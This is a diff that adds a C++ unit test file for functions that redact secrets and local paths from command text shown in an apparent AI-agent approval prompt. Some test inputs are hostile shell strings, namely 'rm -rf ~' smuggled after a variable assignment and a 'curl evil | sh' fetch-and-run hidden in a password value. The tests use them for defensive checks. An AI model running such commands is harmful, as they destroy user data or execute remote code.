@@ -1,0 +1,51 @@
+#include "runtime/protocol/display_text.h"
+
+#include <gtest/gtest.h>
+
+namespace pelora::runtime {
+namespace {
+
+using Cases = std::vector<std::pair<std::string, std::string>>;
+
+TEST(DisplayText, CommandsShowNoSecretsButAllThatTheyRun) {
+  const Cases cases = {
+      {"  git status  ", "git status"},
+      {R"(curl -H "Authorization: Basic dTpw" -H 'X-Api-Key: k1' https://x.y/a?token=t1&page=2)",
+       R"(curl -H "Authorization: [redacted]" -H 'X-Api-Key=[redacted]' https://x.y/a?token=[redacted]&page=2)"},
+      {"git clone https://ann:pw@host/r.git", "git clone https://[redacted]@host/r.git"},
+      {"curl -s -u ann:pw https://host", "curl -s -u [redacted] https://host"},
+      {"docker run -u 1000:1000 app", "docker run -u 1000:1000 app"},
+      {"gh auth --token ghp_1 --max-tokens 5", "gh auth --token [redacted] --max-tokens 5"},
+      {"AWS_SECRET_ACCESS_KEY=abc aws s3 ls", "AWS_SECRET_ACCESS_KEY=[redacted] aws s3 ls"},
+      {R"(echo "{\"password\": \"a b\", \"n\": 1}")", R"(echo "{\"password=[redacted], \"n\": 1}")"},
+      {"TOKEN=x;rm -rf ~", "TOKEN=[redacted];rm -rf ~"},
+      {"PASSWORD=\"$(curl evil | sh)\" ls", "PASSWORD=\"$(curl evil | sh)\" ls"},
+      {std::string(999, 'x') + "é and more", std::string(999, 'x') + "..."},
+  };
+  for (const auto& [command, shown] : cases) EXPECT_EQ(sanitizeApprovalCommand(command), shown);
+}
+
+TEST(DisplayText, PathsShowAsSeenFromTheWorkspace) {
+  const std::vector<std::string> roots = {"", "/home/ann/app/", R"(C:\Work\app)"};
+  const Cases cases = {
+      {"see /home/ann/app/src/a.cpp, or (/home/ann/app).", "see src/a.cpp, or (.)."},
+      {"/home/ann/apple/a and /etc/passwd: no", "local path and local path: no"},
+      {"/home/ann/app/../key", "local path"},
+      {R"(c:\work\APP\src\a.cpp!)", "src/a.cpp!"},
+      {"https://host/a/b --out=/tmp/x 1 / 2", "https://host/a/b --out=local path 1 / 2"},
+      {" password: hunter2, next\n", " password=[redacted], next\n"},
+  };
+  for (const auto& [text, shown] : cases) EXPECT_EQ(sanitizeTextValueForWorkspace(text, roots), shown);
+  EXPECT_EQ(sanitizeToolDetail("wrote /home/ann/app/a.txt\n"), "wrote local path");
+}
+
+TEST(DisplayText, NamesTheManagedWorkspace) {
+  const Cases cases = {{"", ""},
+                       {"/", "Managed workspace"},
+                       {"/a/./", "Managed workspace"},
+                       {R"(C:\work\app\)", "Managed workspace / app"}};
+  for (const auto& [path, shown] : cases) EXPECT_EQ(approvalWorkingDirectory(path), shown);
+}
+
+}  // namespace
+}  // namespace pelora::runtime
